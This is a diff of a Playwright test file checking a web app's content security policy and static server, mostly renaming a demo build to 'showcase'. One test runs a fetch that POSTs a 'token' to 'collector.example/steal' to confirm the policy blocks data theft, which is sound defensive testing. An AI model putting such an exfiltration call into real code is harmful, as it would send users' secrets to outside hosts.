@@ -28,11 +28,11 @@ test.describe('content security policy', () => {
   test('the demo starts and works under its policy with nothing refused', async ({ page, request }) => {
     const violations = await watchViolations(page);
     await page.setViewportSize({ width: 800, height: 800 });
-    await openApp(page, 'velomar-demo');
+    await openApp(page, 'showcase');
 
-    const policy = builtPolicy('velomar-demo');
+    const policy = builtPolicy('showcase');
     expect(policy).toContain("object-src 'none'");
-    const response = await request.get(appUrl('velomar-demo'));
+    const response = await request.get(appUrl('showcase'));
     expect(response.headers()['content-security-policy']).toBe(policy);
 
     // The map script came in under the policy.
@@ -53,7 +53,7 @@ test.describe('content security policy', () => {
     expect(await violations()).toEqual([]);
   });
 
-  for (const build of ['kreisnetz', 'standortpartner-musterwerke'] as const) {
+  for (const build of ['velomar-demo', 'kreisnetz', 'standortpartner-musterwerke', 'velomar-hdev'] as const) {
     test(`${build} starts under its policy with nothing refused`, async ({ page }) => {
       const violations = await watchViolations(page);
       await openApp(page, build);
@@ -64,7 +64,7 @@ test.describe('content security policy', () => {
 
   test('script in the page cannot send data to another host', async ({ page }) => {
     const violations = await watchViolations(page);
-    await openApp(page, 'velomar-demo');
+    await openApp(page, 'showcase');
     const sent = await page.evaluate(() =>
       fetch('https://collector.example/steal', { method: 'POST', body: 'token' }).then(
         () => 'sent',
@@ -166,12 +166,12 @@ test.describe('content security policy', () => {
 
 test.describe('static server', () => {
   test('an address with a dot in a segment opens the app', async ({ page }) => {
-    await openApp(page, 'velomar-demo', { path: '/evse/DE*VLM*E1.2' });
+    await openApp(page, 'showcase', { path: '/evse/DE*VLM*E1.2' });
     await expect(page).toHaveURL(/\/evse\/DE\*VLM\*E1\.2$/);
   });
 
   test('a missing file stays missing', async ({ request }) => {
-    const base = `http://127.0.0.1:${E2E_BUILDS['velomar-demo']}`;
+    const base = `http://127.0.0.1:${E2E_BUILDS['showcase']}`;
     for (const path of [
       '/chunk-ABCDEFGH.js',
       '/assets/i18n/xx.json',
